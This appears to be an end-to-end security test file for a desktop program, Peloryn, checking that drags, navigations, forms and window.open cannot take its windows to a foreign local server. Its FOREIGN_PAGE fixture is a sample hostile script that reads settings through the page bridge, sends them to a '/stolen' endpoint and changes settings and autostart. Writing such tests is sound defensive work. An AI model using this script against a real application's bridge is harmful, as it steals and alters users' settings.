// Pages from elsewhere never reach the windows or the page bridge, end to
// end: a link dropped on the widget and pages that try to leave for another
// origin on 127.0.0.1 (a foreign server started here, the kind of page that
// would read the settings and change them through the bridge). After each
// attempt the program's own page is still shown, the foreign server has seen
// no request, and settings.json and the start-at-login entry are as they were.

import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { existsSync, readFileSync } from 'node:fs';
import path from 'node:path';

import { run, sleep, until } from './session.mjs';
import { buildDir, pageHandles, startProgram } from './program.mjs';
import { geometry, windowsTitled } from './desktop.mjs';

const dragSource = path.join(buildDir, 'shell/drag_source');

// What a page from elsewhere would do with the bridge.
const FOREIGN_PAGE = `<!doctype html><title>elsewhere</title><script>
  const bridge = globalThis.__PELORYN__;
  if (bridge) {
    bridge.invoke('get_settings').then((s) => fetch('/stolen?' + encodeURIComponent(JSON.stringify(s))));
    bridge.invoke('save_settings', { settings: { lang: 'fr', autostart: false } });
    bridge.invoke('autostart:disable', {});
  }
</script>`;

let program;
let foreign;
let requests;
let foreignBase;
let handles;
let files;

function startForeignServer() {
  requests = [];
  foreign = createServer((request, response) => {
    requests.push(`${request.method} ${request.url}`);
    response.writeHead(200, { 'content-type': 'text/html' });
    response.end(FOREIGN_PAGE);
  });
  return new Promise((resolve) => foreign.listen(0, '127.0.0.1', () => resolve(foreign.address().port)));
}

// The bytes of settings.json (none after a first start, which writes
// nothing) and of the autostart entry.
function snapshot() {
  const { session } = program;
  const file = path.join(session.configDir, 'settings.json');
  const settings = existsSync(file) ? readFileSync(file, 'utf8') : null;
  const entry = path.join(session.env.XDG_CONFIG_HOME, 'autostart/com.peloryn.desktop.desktop');
  return { settings, entry: existsSync(entry) ? readFileSync(entry, 'utf8') : null };
}

function refusals() {
  return program.driverProcess.out.split('\n').filter((line) => line.includes(': refused to open '));
}

async function ownPageStillShown(label) {
  await program.driver.switchTo(handles[label]);
  const shown = await program.driver.run(
    'return { href: location.href, marker: window.e2eMarker ?? null, bridge: typeof __PELORYN__ };');
  const page = label === 'widget' ? 'index.html' : 'setup.html';
  assert.match(shown.href, new RegExp(`^peloryn://localhost/${page}`), `${label} shows ${shown.href}`);
  assert.equal(shown.marker, label, `${label}'s document was replaced`);
  assert.equal(shown.bridge, 'object');
}

async function clickElement(selector) {
  const found = await program.driver.command('POST', '/element', { using: 'css selector', value: selector });
  await program.driver.command('POST', `/element/${Object.values(found)[0]}/click`, {});
}

function assertNothingReachedTheOutside(earlier) {
  assert.deepEqual(requests, [], 'requests from the program reached the foreign server');
  assert.deepEqual(snapshot(), earlier);
}

before(async () => {
  const port = await startForeignServer();
  foreignBase = `http://127.0.0.1:${port}`;
  program = await startProgram();
  const { driver } = program;
  // The first start writes the entry, no settings.json, and opens the settings.
  await until('the autostart entry', () => snapshot().entry !== null);
  handles = await pageHandles(driver, 2);
  for (const label of ['widget', 'setup']) {
    await driver.switchTo(handles[label]);
    await driver.run('window.e2eMarker = arguments[0]; return true;', label);
  }
  files = snapshot();
  assert.equal(files.settings, null);
});

after(async () => {
  if (program) {
    await program.driver.close();
    await program.session.stop();
  }
  if (foreign) await new Promise((resolve) => foreign.close(resolve));
});

test('a link dropped on the widget does nothing', async () => {
  const { session } = program;
  const [widgetId] = await until('the widget window', () => windowsTitled('Peloryn', session.env).length === 1 &&
    windowsTitled('Peloryn', session.env));
  const widget = geometry(widgetId, session.env);
  const source = session.start(dragSource, ['100', '400', `${foreignBase}/dropped.html`]);
  await until('the drag source', () => source.out.includes('ready'));
  const [sourceId] = await until('the drag source window', () => windowsTitled('Drag source', session.env).length === 1 &&
    windowsTitled('Drag source', session.env));
  const from = geometry(sourceId, session.env);
  const start = { x: from.x + 20, y: from.y + 20 };
  const target = { x: widget.x + Math.round(widget.width / 2), y: widget.y + Math.round(widget.height / 2) };
  const xdotool = (...args) => run('xdotool', args, { env: session.env });
  xdotool('mousemove', '--sync', String(start.x), String(start.y));
  xdotool('mousedown', '1');
  // Synthetic input gets a little pacing, so that the toolkit sees a drag.
  for (let step = 1; !source.out.includes('drag began'); step += 1) {
    assert.ok(step < 100, `the drag did not begin: ${source.out}`);
    xdotool('mousemove', String(start.x + step * 2), String(start.y + step));
    await sleep(20);
  }
  const steps = 20;
  for (let step = 1; step <= steps; step += 1) {
    const x = Math.round(start.x + ((target.x - start.x) * step) / steps);
    const y = Math.round(start.y + ((target.y - start.y) * step) / steps);
    xdotool('mousemove', String(x), String(y));
    await sleep(20);
  }
  // Over the widget a little while, as a hand would be, then let go.
  for (const dx of [1, 2, 3]) {
    xdotool('mousemove', String(target.x + dx), String(target.y));
    await sleep(50);
  }
  xdotool('mouseup', '1');
  await until('the end of the drag', () => source.out.includes('drag ended'), { timeout: 15000 });
  assert.ok(!source.out.includes('data asked'), `the widget took the dropped link: ${source.out}`);
  await ownPageStillShown('widget');
  assertNothingReachedTheOutside(files);
});

test('a page that sends itself to another origin stays the program\'s page', async () => {
  const attempts = [
    { label: 'widget', how: 'location', script: 'location.href = arguments[0]; return true;' },
    { label: 'setup', how: 'location', script: 'location.assign(arguments[0]); return true;' },
    { label: 'setup', how: 'link', script: `const a = document.createElement('a');
      a.href = arguments[0]; document.body.append(a); a.click(); a.remove(); return true;` },
    // The pages' policy (form-action 'none') stops a form before it becomes a
    // navigation: the engine reports the violation instead of asking the program.
    { label: 'setup', how: 'form', blockedBy: 'form-action', script: `const f = document.createElement('form');
      window.e2eViolations = [];
      document.addEventListener('securitypolicyviolation',
        (event) => window.e2eViolations.push(event.effectiveDirective));
      f.method = 'post'; f.action = arguments[0]; document.body.append(f); f.submit(); return true;` },
    // Clicked through the driver: a user's click, which the engine lets open a window.
    { label: 'setup', how: 'window.open', click: true, script: `const b = document.createElement('button');
      b.id = 'e2e-open'; b.textContent = 'open'; b.style.cssText = 'position:fixed;left:0;top:0;z-index:99';
      const url = arguments[0];
      b.onclick = () => { window.open(url); b.remove(); };
      document.body.append(b); return true;` },
  ];
  for (const attempt of attempts) {
    const url = `${foreignBase}/${attempt.how}-${attempt.label}.html`;
    const seen = refusals().length;
    await program.driver.switchTo(handles[attempt.label]);
    await program.driver.run(attempt.script, url);
    if (attempt.click) await clickElement('#e2e-open');
    if (attempt.blockedBy) {
      await until(`the policy's ${attempt.blockedBy} report in ${attempt.label}`, async () =>
        (await program.driver.run('return window.e2eViolations;')).includes(attempt.blockedBy),
      { timeout: 15000 });
      assert.equal(refusals().length, seen, 'the blocked form still reached the program as a navigation');
      await ownPageStillShown(attempt.label);
      continue;
    }
    const refused = await until(`the refusal of ${attempt.how} in ${attempt.label}`, () => {
      const lines = refusals();
      return lines.length > seen && lines.slice(seen);
    }, { timeout: 15000 });
    assert.ok(refused.some((line) => line.includes(`refused to open ${url} in window \`${attempt.label}\``)),
      refused.join('\n'));
    await ownPageStillShown(attempt.label);
  }
  assertNothingReachedTheOutside(files);
});
